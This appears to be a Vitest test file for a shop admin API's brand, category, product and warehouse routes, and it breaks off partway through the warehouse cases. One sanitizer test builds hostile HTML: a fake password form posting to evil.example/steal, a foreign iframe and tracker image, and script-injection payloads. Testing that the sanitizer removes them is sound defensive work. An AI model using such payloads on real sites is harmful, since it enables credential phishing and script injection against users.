/*
 * Sends requests to the brand, category, product and warehouse routes through app.inject and
 * checks the replies, the stored state and the pictures served. One server is shared, but a reset
 * before each test brings back the seeded data, so the ids and counts written here hold whatever
 * ran earlier. call sends requests with an optional JSON body and sendForm sends multipart forms;
 * both read the current `auth` headers, which each reset makes stale. productForm gives a form the
 * server accepts, and the refusal cases change a field or a few of it and then check that nothing
 * was stored.
 */
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import type { FastifyInstance } from 'fastify';
import { buildServer } from '../app';
import { seedProducts } from '../context/shop';
import { adminHeaders, multipart, PNG_BYTES } from '../test_support';

let app: FastifyInstance;
let auth: Record<string, string>;

beforeAll(async () => {
  // Thumbnails in replies start with publicOrigin, which the expected addresses below repeat.
  // testHooks provides the reset and the log of requests.
  app = await buildServer({ testHooks: true, publicOrigin: 'http://shop.test' });
});
beforeEach(async () => {
  await app.testHooks!.reset();
  auth = adminHeaders(app); // the reset signs everyone out
});
afterAll(() => app.close());

/**
 * `auth` is read at each call, not when the helper is made, so the headers renewed after a reset
 * are used without further steps.
 */
const call = (method: 'GET' | 'POST' | 'PUT' | 'DELETE', url: string, payload?: object) =>
  app.inject({ method, url, headers: auth, payload: payload as Record<string, unknown> | undefined });
/**
 * The status is not checked here. A refused read shows up later as missing data, so tests about
 * refusals use call instead.
 */
const get = async (url: string) => (await call('GET', url)).json();
/**
 * The label is the field's name in words, such as 'promotion price' for promotion_price, and must
 * match the server's message letter for letter.
 */
const moneyRule = (label: string) =>
  `The ${label} must be an amount from 0, below 1000000000, with at most two decimals.`;
const COUNT_RULE = 'The alert quantity must be a whole number from 0 to 1000000.';
const names = (rows: { name: string }[]) => rows.map((row) => row.name);

/**
 * A list of pairs rather than an object, since the order of the parts matters; an array value is
 * sent as several parts of the same name.
 */
type Fields = [string, string | string[]][];
/**
 * Updates of brands and categories go through here too, so they are POST requests. The form's own
 * headers carry the boundary and must come along with the sign-in. The picture is named picked.jpg
 * whatever its bytes are, which lets a test see that the type is not taken from the name.
 */
const sendForm = (url: string, fields: Fields, image?: Buffer) => {
  const form = multipart(fields, image ? [{ name: 'image', fileName: 'picked.jpg', bytes: image }] : []);
  return app.inject({ method: 'POST', url, headers: { ...auth, ...form.headers }, payload: form.payload });
};

describe('brands and categories', () => {
  it('pages and searches brands, newest first', async () => {
    const first = await get('/api/brands?page=1&per_page=4');
    expect(first.data.total).toBe(30);
    expect(first.data.brands.map((b: { id: number }) => b.id)).toEqual([30, 29, 28, 27]);
    // An exact comparison, so a field added to the reply fails here as well. Brand 30 has no
    // picture of its own and no products.
    expect(first.data.brands[0]).toEqual({
      id: 30,
      name: 'Lotus Bloom',
      thumbnail: 'http://shop.test/files/brands/30.svg',
      total_products: 0,
    });
    // Seven pages of 4 take 28 of the 30 brands, which leaves 2 for page 8.
    expect((await get('/api/brands?page=8&per_page=4')).data.brands).toHaveLength(2);
    // Without a page or a size, the list gives its first 20.
    expect((await get('/api/brands')).data.brands).toHaveLength(20);
    // The search ignores case and matches part of a name: DELL finds Dairy Dell.
    expect(names((await get('/api/brands?search=DELL&page=1&per_page=30')).data.brands)).toEqual(['Dairy Dell']);
    const greenleaf = (await get('/api/brands?search=greenleaf')).data.brands[0];
    // The expected number is counted from the seed list, so it stays right when products are added
    // to the seed.
    expect(greenleaf.total_products).toBe(seedProducts.filter((p) => p.brandId === 1).length);
  });

  it('lists categories with their parents, and counts a parent with its children', async () => {
    const { data } = await get('/api/categories?search=&page=1&per_page=30');
    expect(data.total).toBe(30);
    // Looked up by name, so the checks do not depend on where in the list a category stands.
    const byName = Object.fromEntries(data.categories.map((c: { name: string }) => [c.name, c]));
    expect(byName['Tea & Coffee']).toMatchObject({
      parent_category_id: 1,
      parent_category_name: 'Beverages',
      parent_category_thumbnail: 'http://shop.test/files/categories/1.svg',
    });
    // A top category has null in its parent fields, and its 14 products include those filed under
    // its subcategories.
    expect(byName.Beverages).toMatchObject({
      parent_category_id: null,
      parent_category_name: null,
      total_products: 14,
    });
    const parents = (await get('/api/categories/parent-category')).data.categories;
    // Only categories without a parent are offered, 12 of the 30, each with just its id and name.
    // They start from id 1, not from the newest.
    expect(parents).toHaveLength(12);
    expect(parents[0]).toEqual({ id: 1, name: 'Beverages' });
  });

  it('stores a brand from a multipart form, serves its picture and refuses to delete a brand with products', async () => {
    // An empty image part means that no picture was picked, and the brand is stored all the same.
    const reply = await sendForm('/api/brands/store', [
      ['title', 'Northwind'],
      ['image', ''],
    ]);
    expect(reply.statusCode).toBe(200);
    const id = reply.json().data.id;
    // A brand stored without a picture is served a drawn SVG under its id. This request carries no
    // sign-in headers, so pictures can be loaded without them.
    expect((await app.inject({ method: 'GET', url: `/files/brands/${id}.svg` })).body).toContain('<svg');
    // Brand 1 still has products and is refused with 409; the brand just stored has none and can
    // go.
    expect((await call('DELETE', '/api/brands/delete/1')).statusCode).toBe(409);
    expect((await call('DELETE', `/api/brands/delete/${id}`)).json()).toEqual({
      message: 'Brand deleted successfully',
    });
  });

  it('adds a category under a parent; an update with an empty parent keeps it', async () => {
    const stored = (
      await sendForm('/api/categories/store', [
        ['name', 'Herbal Tea'],
        ['parent_id', '1'],
        ['image', ''],
      ])
    ).json();
    expect(stored).toMatchObject({
      message: 'Category created successfully',
      data: { name: 'Herbal Tea', parent_category_id: 1 },
    });
    // The empty parent_id leaves the parent as it was; it does not turn the category into a top
    // one. Only the name changes.
    const updated = (
      await sendForm(`/api/categories/update/${stored.data.id}`, [
        ['name', 'Herbal Teas'],
        ['parent_id', ''],
        ['image', ''],
      ])
    ).json();
    expect(updated.data).toMatchObject({
      name: 'Herbal Teas',
      parent_category_id: 1,
      parent_category_name: 'Beverages',
    });
    // The renamed category is still the newest, so it comes first on a page of one.
    expect((await get('/api/categories?page=1&per_page=1')).data.categories[0].name).toBe('Herbal Teas');
  });

  // Each case gives a label, an address, the form, the field that must carry the error, and the
  // message. Taken titles are found regardless of case: 'greenleaf' clashes with Greenleaf. The
  // parent cases keep the tree at two levels: category 7 is itself under 1 and cannot be a parent,
  // and category 1 has children and cannot be put under 2.
  it.each([
    [
      'a brand without a title',
      '/api/brands/store',
      [
        ['title', ' '],
        ['image', ''],
      ],
      'title',
      'The title field is required.',
    ],
    [
      'a brand of a taken title',
      '/api/brands/store',
      [
        ['title', 'greenleaf'],
        ['image', ''],
      ],
      'title',
      'The title has already been taken.',
    ],
    [
      'a rename to a taken title',
      '/api/brands/update/2',
      [
        ['title', 'Greenleaf'],
        ['image', ''],
      ],
      'title',
      'The title has already been taken.',
    ],
    [
      'a category without a name',
      '/api/categories/store',
      [
        ['name', ''],
        ['parent_id', ''],
        ['image', ''],
      ],
      'name',
      'The name field is required.',
    ],
    [
      'a parent that is a subcategory',
      '/api/categories/store',
      [
        ['name', 'X'],
        ['parent_id', '7'],
        ['image', ''],
      ],
      'parent_id',
      'The selected parent category is invalid.',
    ],
    [
      'an unknown parent',
      '/api/categories/store',
      [
        ['name', 'X'],
        ['parent_id', '999'],
        ['image', ''],
      ],
      'parent_id',
      'The selected parent category is invalid.',
    ],
    [
      'a category as its own parent',
      '/api/categories/update/2',
      [
        ['name', 'Bakery'],
        ['parent_id', '2'],
        ['image', ''],
      ],
      'parent_id',
      'The selected parent category is invalid.',
    ],
    [
      'a parent with children put under another',
      '/api/categories/update/1',
      [
        ['name', 'Beverages'],
        ['parent_id', '2'],
        ['image', ''],
      ],
      'parent_id',
      'A category with subcategories cannot be put under another.',
    ],
  ] as [string, string, Fields, string, string][])('refuses %s with 422', async (_label, url, fields, key, message) => {
    const reply = await sendForm(url, fields);
    expect(reply.statusCode).toBe(422);
    // The whole body is compared, so the message must equal the one error and no other field may
    // be reported.
    expect(reply.json()).toEqual({ message, errors: { [key]: [message] } });
  });

  // An id that is not a number is answered like an unknown one, with 404. The update of brand 999
  // is sent without any form, so its 404 also shows that the brand is looked up before the title
  // is asked for.
  it.each([
    ['DELETE', '/api/categories/delete/1', 409, 'This category still has products.'],
    ['DELETE', '/api/categories/delete/999', 404, 'Category not found'],
    ['DELETE', '/api/brands/delete/abc', 404, 'Brand not found'],
    ['POST', '/api/brands/update/999', 404, 'Brand not found'],
  ] as const)('%s %s answers %i', async (method, url, status, message) => {
    const reply = await call(method, url);
    expect(reply.statusCode).toBe(status);
    expect(reply.json().message).toBe(message);
  });
});

describe('list query refusals', () => {
  // The cases stand just outside each limit: 0 for both numbers, 101 for per_page, 256 characters
  // for the search. 1e300 is a whole number to JavaScript, so only the upper limit can refuse it.
  it.each([
    ['page 0', 'page=0', 'The page must be a whole number from 1 to 100000.'],
    ['a fractional page', 'page=1.5', 'The page must be a whole number from 1 to 100000.'],
    ['a page that is no number', 'page=two', 'The page must be a whole number from 1 to 100000.'],
    ['per_page 0', 'per_page=0', 'The per_page must be a whole number from 1 to 100.'],
    ['per_page 101', 'per_page=101', 'The per_page must be a whole number from 1 to 100.'],
    ['page 10^300', 'page=1e300', 'The page must be a whole number from 1 to 100000.'],
    ['a search of 256 characters', `search=${'a'.repeat(256)}`, 'The search must not be longer than 255 characters.'],
  ])('%s gets 422 with a message on every list', async (_label, query, message) => {
    // The same refusal is expected of all four lists, so a change to the paging rules of one has
    // to be made to the others too.
    for (const path of ['/api/products', '/api/brands', '/api/categories', '/api/warehouses']) {
      const reply = await call('GET', `${path}?${query}`);
      expect(reply.statusCode).toBe(422);
      expect(reply.json().message).toBe(message);
    }
  });

  it('needs a signed-in administrator before it reads the query', async () => {
    // page=0 would get 422 from a signed-in user. The 401 shows that the sign-in is checked first.
    expect((await app.inject({ method: 'GET', url: '/api/brands?page=0' })).statusCode).toBe(401);
  });
});

describe('catalogue pictures', () => {
  it('stores an uploaded picture, serves it at the new thumbnail and keeps it on an update without one', async () => {
    const stored = (await sendForm('/api/brands/store', [['title', 'Picture Brand']], PNG_BYTES)).json().data;
    // Inject takes a path, so the host of the thumbnail address is dropped before the picture is
    // asked for.
    const url = new URL(stored.thumbnail);
    const picture = await app.inject({ method: 'GET', url: url.pathname });
    // The upload was named picked.jpg, yet it is served as PNG: the type follows the bytes.
    expect(picture.headers['content-type']).toBe('image/png');
    // Compared as raw bytes, since reading a picture as text would change it.
    expect(picture.rawPayload.equals(PNG_BYTES)).toBe(true);
    const renamed = await sendForm(`/api/brands/update/${stored.id}`, [
      ['title', 'Renamed Brand'],
      ['image', ''],
    ]);
    // The empty image part keeps the stored picture, and its address stays the same as well.
    expect(renamed.json().data).toMatchObject({ name: 'Renamed Brand', thumbnail: stored.thumbnail });
    await app.testHooks!.reset();
    // The reset also removes uploaded pictures, so the old address no longer leads anywhere.
    expect((await app.inject({ method: 'GET', url: url.pathname })).statusCode).toBe(404);
  });

  // The second file begins with a real PNG and is followed by 2 MB of zeros, so its type passes
  // and only its size can be the reason for the refusal.
  it.each([
    [
      'a file that is not a picture',
      Buffer.from('<html></html>'),
      'The image must be a file of type: png, jpg, gif, webp.',
    ],
    [
      'a picture over 2 MB',
      Buffer.concat([PNG_BYTES, Buffer.alloc(2 * 1024 * 1024)]),
      'The image must not be larger than 2 MB.',
    ],
  ])('refuses %s with 422 and stores nothing', async (_label, bytes, message) => {
    // The same picture rules are checked on the three store routes. The title or name is filled
    // in, so the brand and category forms are otherwise complete.
    for (const [url, key] of [
      ['/api/brands/store', 'title'],
      ['/api/categories/store', 'name'],
      ['/api/product/store', 'name'],
    ]) {
      // The product list has a plural address that cannot be derived from the store address; the
      // other two lists are the address without '/store'.
      const list = url === '/api/product/store' ? '/api/products' : url.replace('/store', '');
      const before = (await get(list)).data.total;
      const reply = await sendForm(url, [[key, `Refused ${key}`]], bytes);
      expect(reply.statusCode).toBe(422);
      // Only the image error is looked at, because the product form lacks its other required
      // fields and may report those too.
      expect(reply.json().errors.image).toEqual([message]);
      expect((await get(list)).data.total).toBe(before);
    }
  });
});

/** A complete add-product form in the order the client sends it. */
function productForm(overrides: Record<string, string | string[]> = {}): Fields {
  // The three variant lists must stay at the front: tests that send no variants cut them off with
  // slice(3).
  const fields: Fields = [
    ['variant_name[0]', ['Small', 'Large']],
    ['item_code[0]', ['Small-88880001', 'Large-88880001']],
    ['additional_price[0]', ['0', '5']],
    ['name', 'Picnic Basket'],
    ['type', 'standard'],
    ['code', '88880001'],
    ['barcode_symbology', 'C128'],
    ['brand_id', '7'],
    ['category_id', '12'],
    ['unit_id', '2'],
    ['sale_unit_id', '2'],
    ['purchase_unit_id', '2'],
    ['cost', '10'],
    ['price', '19.5'],
    ['alert_quantity', '3'],
    ['tax_id', '3'],
    ['tax_method', 'Exclusive'],
    ['featured', '1'],
    ['is_batch', ''],
    ['variant', '1'],
    ['promotion', '1'],
    ['Nvariant', ''],
    ['promotion_price', '17'],
    ['starting_date', '2026-12-01'],
    ['last_date', '2026-12-31'],
    ['product_details', '<p>A <b>wicker</b> basket.</p>'],
  ];
  // An override replaces the value in its place and keeps the order. An empty string or an empty
  // array counts as an override, as ?? falls back only on undefined or null. A key that is not in
  // the form above is ignored, so a misspelt one would leave the form unchanged.
  return fields.map(([key, value]) => [key, overrides[key] ?? value]);
}

describe('products', () => {
  it('pages 15 a page, newest first, and searches names and codes', async () => {
    const first = await get('/api/products?page=1');
    expect(first.data.total).toBe(seedProducts.length);
    expect(first.data.products).toHaveLength(15);
    // Seed positions start at 0 and ids at 1, so product 64 has the code at index 63.
    expect(first.data.products[0]).toEqual({
      id: 64,
      name: 'Sparkling Cider 750 ml',
      thumbnail: 'http://shop.test/files/products/64.svg',
      brand: 'Red Orchard',
      category: 'Soft Drinks',
      unit: 'bottle',
      price: 3.99,
      qty: 17,
      code: seedProducts[63].code,
    });
    // Four pages of 15 take 60 products, so page 5 holds the rest of the seed.
    expect((await get('/api/products?page=5')).data.products).toHaveLength(seedProducts.length - 60);
    expect(names((await get('/api/products?search=ESPRESSO&page=1&per_page=15')).data.products)).toEqual([
      'Espresso Beans 1 kg',
    ]);
    // A full code finds the one product that has it: index 5 in the seed is id 6.
    expect(
      (await get(`/api/products?search=${seedProducts[5].code}`)).data.products.map((p: { id: number }) => p.id),
    ).toEqual([6]);
  });

  // Other tests and screens need such products to exist. The checks ask for at least three of each
  // kind, so the seed may grow.
  it('seeds variants, promotions and batches', () => {
    const shop = app.shopState;
    expect(shop.products.filter((p) => p.variants.length > 0).length).toBeGreaterThanOrEqual(3);
    expect(shop.products.filter((p) => p.promotion).length).toBeGreaterThanOrEqual(3);
    expect(shop.products.filter((p) => p.isBatch && p.batches.length > 0).length).toBeGreaterThanOrEqual(3);
  });

  it('answers the details of one product, and 404 for an unknown one', async () => {
    const reply = await get('/api/product/details/3');
    // The details add what the list row leaves out, such as the purchase cost, the alert quantity
    // and the description.
    expect(reply.data.product).toEqual({
      id: 3,
      name: 'Ground Coffee 250 g',
      thumbnail: 'http://shop.test/files/products/3.svg',
      brand: 'Morning Mill',
      category: 'Tea & Coffee',
      unit: 'bag',
      qty: 25,
      alert_qty: 5,
      code: seedProducts[2].code,
      product_type: 'standard',
      purchase_cost: 4.5,
      price: 6.99,
      description: '<p>Ground Coffee 250 g: a demo product of the stand-in shop.</p>',
    });
    // Text that is no number is treated as an unknown product, with 404, not as a bad query with
    // 422.
    for (const id of ['999', 'abc']) expect((await call('GET', `/api/product/details/${id}`)).statusCode).toBe(404);
  });

  it('answers the add-product options', async () => {
    const { data } = await get('/api/add/product/info');
    expect(data.categories).toHaveLength(30);
    // The options come in the order of their ids, unlike the lists, so index 6 holds category 7.
    // They are not paged either: all 30 are there.
    expect(data.categories[6]).toMatchObject({
      id: 7,
      name: 'Tea & Coffee',
      parent_category_id: 1,
      parent_category_name: 'Beverages',
    });
    expect(data.brands).toHaveLength(30);
    expect(data.brands[0]).toMatchObject({ id: 1, name: 'Greenleaf' });
    expect(data.units[0]).toEqual({ id: 1, name: 'piece' });
    // Tax 3 at 10% is the one productForm picks, and the store test below expects its rate on the
    // product.
    expect(data.taxs).toContainEqual({ id: 3, name: 'VAT 10%', rate: 10 });
    expect(data.barcodeSymbologyes).toContain('EAN13');
    expect(data.productTypes).toContain('standard');
    expect(data.taxMethods).toEqual(['Exclusive', 'Inclusive']);
  });

  it('stores a product with variants, promotion, tax, image and details, which the list and the point of sale show at once', async () => {
    const reply = await sendForm('/api/product/store', productForm(), PNG_BYTES);
    expect(reply.statusCode).toBe(200);
    expect(reply.json().message).toBe('Product created successfully');
    // The list is newest first, so the product just stored is its first row.
    const listed = (await get('/api/products?page=1')).data.products[0];
    // The ids of the form come back as names: brand 7 is Harvest Gold, category 12 Pantry and unit
    // 2 box. The quantity is 0, since the form sets no stock.
    expect(listed).toMatchObject({
      name: 'Picnic Basket',
      brand: 'Harvest Gold',
      category: 'Pantry',
      unit: 'box',
      price: 19.5,
      qty: 0,
      code: '88880001',
    });
    const picture = await app.inject({ method: 'GET', url: new URL(listed.thumbnail).pathname });
    expect(picture.headers['content-type']).toBe('image/png');

    // Read from the shop state, because neither the list nor the details show variants, promotion
    // or tax.
    const stored = app.shopState.product(listed.id)!;
    // The form sends text only, so this also checks the conversions: '10' becomes the number 10,
    // '1' becomes true and an empty is_batch becomes false. The tax rate is not in the form; it
    // comes from the tax chosen by id. Each variant is put together from the entries at the same
    // position in the three lists.
    expect(stored).toMatchObject({
      type: 'standard',
      barcodeSymbology: 'C128',
      cost: 10,
      alertQty: 3,
      taxId: 3,
      taxRate: 10,
      taxMethod: 'Exclusive',
      featured: true,
      isBatch: false,
      variants: [
        { name: 'Small', code: 'Small-88880001', additionalPrice: 0 },
        { name: 'Large', code: 'Large-88880001', additionalPrice: 5 },
      ],
      promotion: { price: 17, startDate: '2026-12-01', endDate: '2026-12-31' },
      details: '<p>A <b>wicker</b> basket.</p>',
    });
    const [logged] = app.testHooks!.requests.filter((r) => r.url === '/api/product/store');
    // The log shows the parts as they arrived: each variant list as two parts of the same name,
    // then the single fields in form order, then the picture. slice(3) skips the lists, which are
    // written out by hand above.
    expect(logged.parts!.map((p) => p.name)).toEqual([
      'variant_name[0]',
      'variant_name[0]',
      'item_code[0]',
      'item_code[0]',
      'additional_price[0]',
      'additional_price[0]',
      ...productForm()
        .slice(3)
        .map(([key]) => key),
      'image',
    ]);
    // The log keeps the size of an uploaded file, not its bytes.
    expect(logged.parts!.at(-1)).toEqual({ name: 'image', fileName: 'picked.jpg', size: PNG_BYTES.length });

    // The point of sale must show the same picture address as the list.
    const found = await get('/api/product/search?search=picnic');
    expect(found.data.products.map((p: { code: string; thumbnail: string }) => [p.code, p.thumbnail])).toEqual([
      ['88880001', listed.thumbnail],
    ]);
    // With an empty search only the brand filter applies, so other products of brand 7 may be in
    // the answer too.
    expect(
      (await get('/api/product/search?search=&brand_id=7')).data.products.map((p: { name: string }) => p.name),
    ).toContain('Picnic Basket');
  });

  it('stores a product without variants, promotion or image (unticked boxes come as empty parts)', async () => {
    // The variant lists are left out altogether. The empty promotion price is accepted because the
    // promotion box is unticked; with the box ticked, the same blank is refused below.
    const fields = productForm({ variant: '', promotion: '', featured: '', promotion_price: '' }).slice(3);
    const reply = await sendForm('/api/product/store', fields);
    expect(reply.statusCode).toBe(200);
    const stored = app.shopState.product(reply.json().data.id)!;
    expect(stored).toMatchObject({ variants: [], promotion: null, featured: false, image: null });
    // Without an upload, the thumbnail is the drawn SVG named after the new product's id.
    expect(reply.json().data.thumbnail).toBe(`http://shop.test/files/products/${stored.id}.svg`);
  });

  // Each case spoils one thing in the accepted form, so only that rule can refuse it. A number of
  // 400 nines overflows to Infinity in JavaScript, while 1000000000 is the first amount that is
  // too large. The description is 64 times 1024 letters plus 7 characters of tags, 65543 in all
  // against a limit of 65536. 2026-02-30 has the right shape but is not in the calendar, and 30
  // November lies one day before the starting date. Faults in the variant rows are reported under
  // `variant`, not under the list they came from.
  it.each([
    ['a missing name', { name: '' }, 'name', 'The name field is required.'],
    ['a duplicate product code', { code: seedProducts[0].code }, 'code', 'The code has already been taken.'],
    ['a missing code', { code: '' }, 'code', 'The code field is required.'],
    ['an unknown type', { type: 'gadget' }, 'type', 'The selected type is invalid.'],
    ['an unknown brand', { brand_id: '999' }, 'brand_id', 'The selected brand is invalid.'],
    ['a missing category', { category_id: '' }, 'category_id', 'The category field is required.'],
    ['a price that is no number', { price: '12,5' }, 'price', moneyRule('price')],
    ['a price of 400 nines', { price: '9'.repeat(400) }, 'price', moneyRule('price')],
    ['a price of 10^9', { price: '1000000000' }, 'price', moneyRule('price')],
    ['a price of three decimals', { price: '1.005' }, 'price', moneyRule('price')],
    ['a cost of 400 nines', { cost: '9'.repeat(400) }, 'cost', moneyRule('cost')],
    [
      'a promotion price of 400 nines',
      { promotion_price: '9'.repeat(400) },
      'promotion_price',
      moneyRule('promotion price'),
    ],
    ['a fractional alert quantity', { alert_quantity: '2.5' }, 'alert_quantity', COUNT_RULE],
    [
      'an alert quantity of 99999999999999999999999',
      { alert_quantity: '99999999999999999999999' },
      'alert_quantity',
      COUNT_RULE,
    ],
    ['an alert quantity above a million', { alert_quantity: '1000001' }, 'alert_quantity', COUNT_RULE],
    ['a name of 192 characters', { name: 'n'.repeat(192) }, 'name', 'The name must not be longer than 191 characters.'],
    ['a code of 65 characters', { code: '8'.repeat(65) }, 'code', 'The code must not be longer than 64 characters.'],
    [
      'a description over 64 KiB',
      { product_details: `<p>${'a'.repeat(64 * 1024)}</p>` },
      'product_details',
      'The product details must not be longer than 65536 characters.',
    ],
    ['an unknown tax', { tax_id: '99' }, 'tax_id', 'The selected tax is invalid.'],
    [
      'ticked variants without rows',
      { 'variant_name[0]': [], 'item_code[0]': [], 'additional_price[0]': [] },
      'variant',
      'Add at least one variant.',
    ],
    [
      'variant lists of unequal length',
      { 'item_code[0]': ['Small-88880001'] },
      'variant',
      'Every variant needs a name, a code and an additional price.',
    ],
    [
      'a variant price that is no number',
      { 'additional_price[0]': ['0', 'five'] },
      'variant',
      moneyRule('additional price of a variant'),
    ],
    [
      'a variant price of 400 nines',
      { 'additional_price[0]': ['0', '9'.repeat(400)] },
      'variant',
      moneyRule('additional price of a variant'),
    ],
    [
      'a variant code of 65 characters',
      { 'item_code[0]': ['Small-1', 'L'.repeat(65)] },
      'variant',
      'The code of a variant must not be longer than 64 characters.',
    ],
    [
      'a promotion without a price',
      { promotion_price: '' },
      'promotion_price',
      'The promotion price field is required.',
    ],
    [
      'a promotion date that is no date',
      { starting_date: '2026-02-30' },
      'starting_date',
      'The starting date must be a day that exists, written as yyyy-MM-dd.',
    ],
    [
      'a promotion ending before it starts',
      { last_date: '2026-11-30' },
      'last_date',
      'The last date must be on or after the starting date.',
    ],
  ])('refuses %s with 422 and stores nothing', async (_label, overrides, key, message) => {
    const reply = await sendForm('/api/product/store', productForm(overrides as Record<string, string | string[]>));
    expect(reply.statusCode).toBe(422);
    expect(reply.json().message).toBe(message);
    // Only the named field is looked at here; the message above must still be the one for that
    // field.
    expect(reply.json().errors[key]).toEqual([message]);
    // The reset before the test leaves exactly the seeded products, so a total above their number
    // means that the refused one was kept.
    expect((await get('/api/products')).data.total).toBe(seedProducts.length);
  });

  it('deletes a product, which then is gone from the list, the details and the point of sale', async () => {
    expect((await call('DELETE', '/api/product/delete/50')).json()).toEqual({
      message: 'Product deleted successfully',
    });
    expect((await get('/api/products')).data.total).toBe(seedProducts.length - 1);
    expect((await call('GET', '/api/product/details/50')).statusCode).toBe(404);
    // An earlier test shows that this search finds one product, so the empty answer means that the
    // point of sale has dropped it as well.
    expect((await get('/api/product/search?search=espresso')).data.products).toEqual([]);
    // A second deletion finds nothing and answers 404, not a second success.
    expect((await call('DELETE', '/api/product/delete/50')).statusCode).toBe(404);
  });
});

describe('product descriptions', () => {
  // Read back through the details route, so the checks see the description as a client receives
  // it.
  const detailsOf = async (id: number) => (await get(`/api/product/details/${id}`)).data.product.description;
  const storedCount = () => app.shopState.products.length;

  it('keeps formatting, YouTube embeds and own pictures, and drops what could take over the app', async () => {
    // Each piece brings something that must not be stored: page-wide styles, a covering box, a
    // form that asks for a password, a foreign frame, foreign and inline pictures, and script in a
    // link, a tag and a click handler.
    const hostile = [
      '<style>#root{display:none} body{filter:invert(1)}</style>',
      '<div style="position:fixed;inset:0;z-index:9999">Your session has expired</div>',
      '<form action="https://evil.example/steal"><input name="email"><input name="password" type="password"><button>Sign in</button></form>',
      '<iframe src="https://evil.example/run.html"></iframe>',
      '<img src="https://evil.example/track.png"><img src="data:image/png;base64,AAAA">',
      '<a href="javascript:alert(1)">bad</a><script>alert(1)</script><p onclick="alert(1)">hi</p>',
    ].join('');
    // Ordinary formatting, which must come through unchanged apart from the link.
    const kept =
      '<h2>Basket</h2><p>A <strong>wicker</strong> <em>basket</em>, <u>hand</u> <s>made</s>.</p><ul><li>one</li></ul><blockquote>nice</blockquote><pre><code>size = 2</code></pre><hr><a href="https://maker.example/">maker</a>';
    // The link gains attributes that open it in a new tab without access to the page it came from.
    // The replacement writes them in right after the address.
    const keptAsStored = kept.replace('">maker', '" target="_blank" rel="noopener noreferrer">maker');
    // The picture lies under the publicOrigin given to the server, which makes it one of the
    // shop's own; pictures from elsewhere and data addresses are dropped.
    const video =
      '<iframe src="https://www.youtube-nocookie.com/embed/dQw4w9WgXcQ"></iframe><img src="http://shop.test/files/images/own.png">';
    const reply = await sendForm('/api/product/store', productForm({ product_details: hostile + kept + video }));
    expect(reply.statusCode).toBe(200);
    const stored = await detailsOf(reply.json().data.id);
    expect(stored).toContain(keptAsStored);
    // The expected text stops before the end of the tag, so further attributes may follow the
    // sandbox.
    expect(stored).toContain(
      '<iframe src="https://www.youtube-nocookie.com/embed/dQw4w9WgXcQ" sandbox="allow-scripts allow-same-origin allow-presentation"',
    );
    expect(stored).toContain('<img src="http://shop.test/files/images/own.png">');
    // Harmful attributes go but the text stays. The script stood between these two elements, so
    // finding them side by side shows that it went along with its content.
    expect(stored).toContain('<a target="_blank" rel="noopener noreferrer">bad</a><p>hi</p>');
    // Fragments rather than whole tags, so a piece that survives in an altered form is caught too.
    // 'Sign in' shows that a button goes together with its label, and 'evil.example' covers the
    // form, the frame and the picture at once.
    for (const gone of [
      '<style',
      'style=',
      '<form',
      '<input',
      '<button',
      'Sign in',
      'evil.example',
      'data:',
      'javascript:',
      '<script',
      'onclick',
      'position:fixed',
    ]) {
      expect(stored).not.toContain(gone);
    }
  });

  it('refuses a description part above the form field limit whole (413 naming it), never keeping it cut', async () => {
    const before = storedCount();
    const reply = await sendForm(
      '/api/product/store',
      productForm({ product_details: `<p>${'a'.repeat(1024 * 1024 + 10)}</p>` }),
    );
    // The part is over 1 MiB and is stopped while the form is read, before the rule of 65536
    // characters could answer with 422.
    expect(reply.statusCode).toBe(413);
    expect(reply.json().message).toContain('product_details');
    expect(storedCount()).toBe(before);
  });

  it('refuses a 900 KB description sent as JSON with 422 naming the field', async () => {
    const before = storedCount();
    // As JSON the field does not pass the limit on form parts, so the description rule itself has
    // to refuse it. The variant lists are cut off, which leaves one text per name for the object.
    const body = Object.fromEntries(
      productForm({ variant: '', promotion: '', product_details: `<p>${'a'.repeat(900 * 1024)}</p>` }).slice(3),
    );
    const reply = await call('POST', '/api/product/store', body);
    expect(reply.statusCode).toBe(422);
    // Exactly one field may be reported, so the rest of the JSON body is accepted just as it is
    // from a form.
    expect(Object.keys(reply.json().errors)).toEqual(['product_details']);
    expect(storedCount()).toBe(before);
  });
});

describe('warehouses', () => {
  // A complete warehouse the server accepts; the refusal cases below change one field of it.
  const body = { name: 'East Yard', phone: '01711200009', address: '3 East Road', email: 'east@tillvane.test' };

  it('lists the six seeded warehouses newest first, with a bare search key, and finds one by id', async () => {
    // The search key comes without an equals sign or a value, and must count as no search at all.
    const { data } = await get('/api/warehouses?page=1&per_page=20&search');
    expect(data.total).toBe(6);
    expect(data.warehouses.map((w: { id: number }) => w.id)).toEqual([6, 5, 4, 3, 2, 1]);
    // A warehouse may be without an e-mail address, which is then null in the reply.
    expect(data.warehouses[1]).toEqual({
      id: 5,
      name: 'Airport Outlet',
      email: null,
      phone: '01711200005',
      total_purchages: 2,
      address: 'Terminal 2',
    });
    // The name Harbour Storage does not contain 'quay', so the search covers other fields than the
    // name.
    expect(names((await get('/api/warehouses?page=1&per_page=20&search=quay')).data.warehouses)).toEqual([
      'Harbour Storage',
    ]);
    expect(app.shopState.warehouse(3)?.name).toBe('North Depot');
  });

  it('adds from JSON, updates with PUT and deletes a warehouse', async () => {
    const stored = await call('POST', '/api/warehouses/store', body);
    // The six seeded warehouses have the ids 1 to 6, so the new one gets 7. It starts without
    // purchases, which is why it can be deleted further down.
    expect(stored.json()).toMatchObject({
      message: 'Warehouse created successfully',
      data: { id: 7, ...body, total_purchages: 0 },
    });
    // Warehouses are updated with PUT and JSON, unlike brands and categories, which take a POST
    // form.
    const updated = await call('PUT', '/api/warehouses/update/7', { ...body, name: 'East Yard 2' });
    expect(updated.json()).toMatchObject({
      message: 'Warehouse updated successfully',
      data: { id: 7, name: 'East Yard 2' },
    });
    expect((await get('/api/warehouses?page=1&per_page=15')).data.warehouses[0].name).toBe('East Yard 2');
    expect((await call('DELETE', '/api/warehouses/delete/7')).json()).toEqual({
      message: 'Warehouse deleted successfully',
    });
    expect((await get('/api/warehouses')).data.total).toBe(6);
  });

  // Each case gives a label, the request, the status and the message. An undefined phone is
  // dropped when the body is written as JSON, so that case sends no phone key at all, while the
  // missing name is sent as an empty string. 'main warehouse' is taken by another warehouse in
  // spite of the different case. Warehouse 6 has purchases and is refused with 409.
  it.each([
    ['a missing name', 'POST', '/api/warehouses/store', { ...body, name: '' }, 422, 'The name field is required.'],
    [
      'a missing phone',
      'POST',
      '/api/warehouses/store',
      { ...body, phone: undefined },
      422,
      'The phone field is required.',
    ],
    [
      'an e-mail without an at sign',
      'POST',
      '/api/warehouses/store',
